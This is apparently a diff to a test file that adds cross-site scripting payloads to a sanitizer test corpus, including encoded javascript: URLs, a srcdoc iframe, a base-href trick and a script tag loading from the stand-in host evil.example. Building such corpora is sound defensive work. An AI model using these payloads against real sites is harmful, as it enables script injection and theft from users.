@@ -36,6 +36,13 @@ export const XSS_CORPUS: readonly string[] = [
   '<noscript><p title="</noscript><img src=x onerror=window.__xss()>">',
   '<a href="https://example.com/&quot;onclick=&quot;window.__xss()">quoted</a>',
   '<meta http-equiv="refresh" content="0;url=javascript:window.__xss()">',
+  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
+  '<a href="&#x6A;&#x61;&#x76;&#x61;script:window.__xss()">hex entity</a>',
+  '<a href="java\tscript:window.__xss()">tab</a>',
+  '<iframe srcdoc="&lt;script&gt;parent.__xss()&lt;/script&gt;"></iframe>',
+  '<base href="javascript:window.__xss()//">',
+  '<p onmouseover="window.__xss()" id="x" class="y">attributes</p>',
+  '<template><img src=x onerror="window.__xss()"></template>',
 ];
 
 const URL_ATTRIBUTES = ['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'srcdoc'];
